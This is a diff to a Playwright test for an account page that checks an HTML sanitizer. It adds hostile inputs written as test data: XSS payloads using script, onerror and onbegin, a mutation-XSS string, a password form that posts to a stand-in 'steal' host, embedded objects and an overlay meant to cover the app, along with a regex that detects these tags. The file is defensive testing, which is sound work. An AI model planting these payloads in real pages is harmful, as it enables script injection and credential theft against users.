@@ -251,6 +251,10 @@ test.describe('account', () => {
       '<iframe srcdoc="<script>parent.__pwned=1</script>"></iframe>',
       '<svg><script>window.__pwned = "svg"</script><animate onbegin="window.__pwned=\'svg2\'" attributeName="x" dur="1s"/></svg>',
       '<math><mtext><table><mglyph><style><img src=x onerror="window.__pwned=\'mxss\'">',
+      '<style>body { display: none !important }</style>',
+      '<form id="f" action="https://elsewhere.example/steal"><input id="pw" name="pw"><textarea></textarea><select><option>1</option></select><button id="send">发送</button></form>',
+      '<object data="x.swf"></object><embed src="x.swf">',
+      '<p id="styled" style="color: rgb(200, 0, 0); position: fixed; top: 0; left: 0; width: 100vw; height: 100vh">红字</p>',
     ].join('')
     await page.evaluate((html) => {
       const map = JSON.parse(localStorage.getItem('app:APP_CONFIG')!)
@@ -268,7 +272,12 @@ test.describe('account', () => {
       await page.waitForTimeout(300)
       expect(await page.evaluate(() => (window as unknown as { __pwned?: unknown }).__pwned)).toBeUndefined()
       const html = await body.innerHTML()
-      expect(html).not.toMatch(/<script|onerror|onclick|onbegin|javascript:|<iframe/i)
+      expect(html).not.toMatch(/<script|onerror|onclick|onbegin|javascript:|<iframe|<style|<form|<input|<button|<textarea|<select|<object|<embed/i)
+      // The app stays shown; rich text keeps its inline style but cannot cover the app.
+      await expect(page.locator('body')).toBeVisible()
+      await expect(body.locator('#styled')).toHaveCSS('color', 'rgb(200, 0, 0)')
+      const [box, block] = await Promise.all([body.locator('#styled').boundingBox(), body.boundingBox()])
+      expect(box!.y).toBeGreaterThanOrEqual(block!.y - 1)
       await page.getByTestId('titlebar-back').last().click()
     }
   })
